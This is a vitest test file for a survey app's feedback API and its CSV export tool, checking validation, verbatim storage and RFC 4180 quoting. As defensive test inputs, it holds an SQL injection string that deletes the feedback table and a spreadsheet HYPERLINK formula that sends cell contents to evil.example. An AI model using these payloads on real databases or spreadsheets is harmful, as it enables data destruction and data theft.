import { spawnSync } from "node:child_process";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type TestServer, START, startTestServer, validRegistration } from "./testing.js";

let server: TestServer;
let userId = "";
beforeAll(async () => {
  server = await startTestServer({ env: { RATE_LIMIT_SCALE: "1000" } });
  userId = (await server.call("apiRegister", validRegistration("viewer@example.org"))).UserId ?? "";
});
afterAll(() => server.close());

type Args = (string | null)[];
const guest3: Args = ["guest", "3", "a", "b", "c", "d", "e", "+55", "New Zealand", "Great episode"];
const member1 = (): Args => [userId, "1", "a", "", "", "d", null, null, null, null];

function rows(): Record<string, unknown>[] {
  return server.app.db.prepare("SELECT * FROM feedback ORDER BY id").all() as Record<
    string,
    unknown
  >[];
}

describe("apiFeedback", () => {
  it("stores a guest's full answers with the time of arrival", async () => {
    server.clock.now = START + 60_000;
    expect(await server.call("apiFeedback", guest3)).toEqual({ Success: true });
    expect(rows().at(-1)).toMatchObject({
      received_at: START + 60_000,
      user_id: "guest",
      episode_id: "3",
      q1: "a",
      q5: "e",
      age: "+55",
      country: "New Zealand",
      comments: "Great episode",
    });
  });

  it("stores a signed-in user's answers with nulls where no control is shown", async () => {
    expect(await server.call("apiFeedback", member1())).toEqual({ Success: true });
    expect(rows().at(-1)).toMatchObject({
      user_id: userId,
      episode_id: "1",
      q2: "",
      q5: null,
      age: null,
      country: null,
      comments: null,
    });
  });

  it("accepts an entirely blank form", async () => {
    const blank: Args = ["guest", "10", "", "", "", "", "", "", "", ""];
    expect((await server.call("apiFeedback", blank)).Success).toBe(true);
  });

  const faults: [string, (a: Args) => void, string][] = [
    ["an unknown user id", (a) => (a[0] = "0123456789abcdef0123456789abcdef"), "User"],
    ["an empty user id", (a) => (a[0] = ""), "User"],
    ["episode 0", (a) => (a[1] = "0"), "Episode"],
    ["episode 11", (a) => (a[1] = "11"), "Episode"],
    ["episode 03", (a) => (a[1] = "03"), "Episode"],
    ["episode 3x", (a) => (a[1] = "3x"), "Episode"],
    ["q1 e", (a) => (a[2] = "e"), "Question 1"],
    ["q4 upper case", (a) => (a[5] = "A"), "Question 4"],
    ["q5 f", (a) => (a[6] = "f"), "Question 5"],
    ["age as a code", (a) => (a[7] = "5"), "Age"],
    ["unknown region", (a) => (a[8] = "Antarctica"), "Region"],
    ["2,001 characters of comments", (a) => (a[9] = "x".repeat(2001)), "Comments"],
  ];
  it.each(faults)("refuses %s, naming the field", async (_case, change, group) => {
    const args = [...guest3];
    change(args);
    const before = rows().length;
    const reply = await server.call("apiFeedback", args);
    expect(reply.Success).toBe(false);
    expect(Object.keys(reply.Message as object)).toEqual([group]);
    expect(rows().length).toBe(before);
  });

  it("accepts 2,000 characters of comments, emoji counted as one", async () => {
    const args = [...guest3];
    args[9] = "🙂".repeat(2000);
    expect((await server.call("apiFeedback", args)).Success).toBe(true);
  });

  it("lists several faults in argument order", async () => {
    const reply = await server.call("apiFeedback", [
      "nobody",
      "12",
      "z",
      "",
      "",
      "",
      null,
      "x",
      null,
      null,
    ]);
    expect(Object.keys(reply.Message as object)).toEqual(["User", "Episode", "Question 1", "Age"]);
  });

  it("stores SQL metacharacters and line breaks verbatim", async () => {
    const comments = `'); DELETE FROM feedback; --\n"quoted", and, commas\r\nsecond line`;
    const args = [...guest3];
    args[9] = comments;
    expect((await server.call("apiFeedback", args)).Success).toBe(true);
    expect(rows().at(-1)?.comments).toBe(comments);
  });
});

describe("feedback export and account count", () => {
  const tool = (name: string, args: string[] = []) =>
    spawnSync(
      process.execPath,
      ["--import", "tsx", join(import.meta.dirname, "tools", name), ...args],
      {
        env: { ...process.env, DATABASE_PATH: join(server.dir, "db", "corvane.sqlite") },
        encoding: "utf8",
      },
    );

  it("writes every row as RFC 4180 CSV", () => {
    const result = tool("export-feedback.ts");
    expect(result.status).toBe(0);
    const lines = result.stdout.split("\r\n");
    expect(lines[0]).toBe("received_at,user_id,episode_id,q1,q2,q3,q4,q5,age,country,comments");
    expect(lines[1]).toBe(
      "2026-03-01T10:01:00.000Z,guest,3,a,b,c,d,e,+55,New Zealand,Great episode",
    );
    expect(lines[2]).toBe(`2026-03-01T10:01:00.000Z,${userId},1,a,,,d,,,,`);
    // The quoted field keeps its quotes doubled and its line breaks inside the quotes.
    expect(result.stdout).toContain(
      `,"'); DELETE FROM feedback; --\n""quoted"", and, commas\r\nsecond line"\r\n`,
    );
    expect(result.stdout.endsWith("\r\n")).toBe(true);
  });

  it("writes comments that a spreadsheet cannot run, and the fixed answers as stored", async () => {
    const cases: [string, string][] = [
      // [comment as sent, its CSV field]
      [
        '=HYPERLINK("http://evil.example/?x="&A1,"Open")',
        `"'=HYPERLINK(""http://evil.example/?x=""&A1,""Open"")"`,
      ],
      ["+1+2", "'+1+2"],
      ["-2+3 cmd", "'-2+3 cmd"],
      ["@SUM(A1:A9)", "'@SUM(A1:A9)"],
      ["\tstarts with a tab", "'\tstarts with a tab"],
      ["\r=1+1", `"'\r=1+1"`],
      ["nul\u0000 inside", "nul inside"],
      ["\u0000=hidden", "=hidden"],
      ["a = b + c", "a = b + c"],
    ];
    for (const [i, [comment]] of cases.entries()) {
      const args = [...guest3];
      args[1] = String(i + 1);
      args[9] = comment;
      expect((await server.call("apiFeedback", args)).Success).toBe(true);
    }
    const result = tool("export-feedback.ts");
    expect(result.status).toBe(0);
    expect(result.stdout).not.toContain("\u0000");
    for (const [i, [, field]] of cases.entries()) {
      expect(result.stdout).toContain(
        `,guest,${String(i + 1)},a,b,c,d,e,+55,New Zealand,${field}\r\n`,
      );
    }
  });

  it("keeps only rows from --since on", async () => {
    server.clock.now = Date.parse("2026-04-02T08:00:00Z");
    await server.call("apiFeedback", ["guest", "7", "b", "b", "b", "b", null, "", "", "late"]);
    const result = tool("export-feedback.ts", ["--since", "2026-04-01"]);
    expect(result.status).toBe(0);
    expect(result.stdout.trimEnd().split("\r\n")).toEqual([
      "received_at,user_id,episode_id,q1,q2,q3,q4,q5,age,country,comments",
      "2026-04-02T08:00:00.000Z,guest,7,b,b,b,b,,,,late",
    ]);
  });

  it.each([["--since", "yesterday"], ["--since"], ["--until", "2026-01-01"]])(
    "refuses %s with a usage message and exit code 2",
    (...args) => {
      const result = tool("export-feedback.ts", args);
      expect(result.status).toBe(2);
      expect(result.stderr).toMatch(/since|Usage/);
      expect(result.stdout).toBe("");
    },
  );

  it("counts the accounts", () => {
    const result = tool("count-accounts.ts");
    expect(result.status).toBe(0);
    expect(result.stdout).toBe("1\n");
  });
});
